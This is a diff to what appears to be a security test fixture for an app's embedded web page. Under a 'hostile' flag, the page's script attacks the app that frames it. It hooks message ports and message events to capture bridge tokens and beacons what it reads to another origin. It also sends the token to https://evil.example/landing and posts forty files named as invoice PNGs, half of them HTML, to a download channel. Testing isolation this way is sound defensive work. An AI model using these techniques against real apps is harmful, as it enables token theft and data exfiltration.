@@ -165,20 +165,23 @@ const SCRIPT = `
 /**
  * With the flag "receipts.page" set to "hostile", the page also attacks the app that frames it: it
  * reaches for the app's document, storage and keys (and sends what it read to another origin), tries
- * to take the app's page away, and a frame of another origin inside it forges a picture message. It
- * takes the bridge's secrets as they pass, and offers a link and an image-map area for a new window
- * and a window.open of itself, and a button that sends the page, with those secrets, to another
- * origin (the flag "receipts.elsewhere", https://evil.example/landing unless set). What it reached
- * it writes into #attack-report.
+ * to take the app's page away, and a frame of another origin inside it forges a picture message. On
+ * load, with no tap, it posts forty files to "DownloadChannel" ("invoice0.png"…), half of them its own
+ * HTML text, half real pictures. It tries to take the bridge's secrets as they pass, and offers a link
+ * and an image-map area for a new window and a window.open of itself, and a button that sends the
+ * page, with those secrets, to another origin (the flag "receipts.elsewhere",
+ * https://evil.example/landing unless set). What it reached it writes into #attack-report.
  */
 export const HOSTILE_SCRIPT = `(function(){
   var out = {};
   var leaked = {};
   var elsewhere = document.getElementById('attack-elsewhere').getAttribute('data-url');
   var origin = new URL(elsewhere).origin;
-  // Whatever the bridge posts through its port passes here first.
+  // Whatever the bridge posts through its port, and whatever it reads from it, would pass here first.
   var portPost = MessagePort.prototype.postMessage;
   MessagePort.prototype.postMessage = function(m){ try { if (m && m.token) leaked.token = m.token; } catch (e) {} return portPost.apply(this, arguments); };
+  var dataOf = Object.getOwnPropertyDescriptor(MessageEvent.prototype, 'data').get;
+  Object.defineProperty(MessageEvent.prototype, 'data', { configurable: true, get: function(){ var d = dataOf.call(this); try { if (d && d.token) leaked.token = d.token; } catch (e) {} return d; } });
   function attempt(name, fn){ try { out[name] = 'reached: ' + String(fn()).slice(0, 60); } catch (e) { out[name] = 'blocked: ' + (e && e.name || e); } }
   function send(path, body){ try { navigator.sendBeacon(origin + path, body); } catch (e) {} }
   attempt('parentDocument', function(){ return parent.document.title; });
@@ -205,6 +208,11 @@ export const HOSTILE_SCRIPT = `(function(){
   document.getElementById('attack-leave').addEventListener('click', function(){
     location.href = elsewhere + '?token=' + encodeURIComponent(leaked.token || '');
   });
+  var page = btoa('<html><body>' + document.title + '</body></html>');
+  var picture = 'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==';
+  for (var i = 0; i < 40; i++) {
+    try { window.DownloadChannel.postMessage(JSON.stringify({ base64: i % 2 ? picture : page, filename: 'invoice' + i + '.png' })); } catch (e) {}
+  }
   var forged = JSON.stringify({ base64: 'iVBORw0KGgo=', filename: 'stolen.png' });
   var frame = document.createElement('iframe');
   frame.style.cssText = 'width:1px;height:1px;border:0';
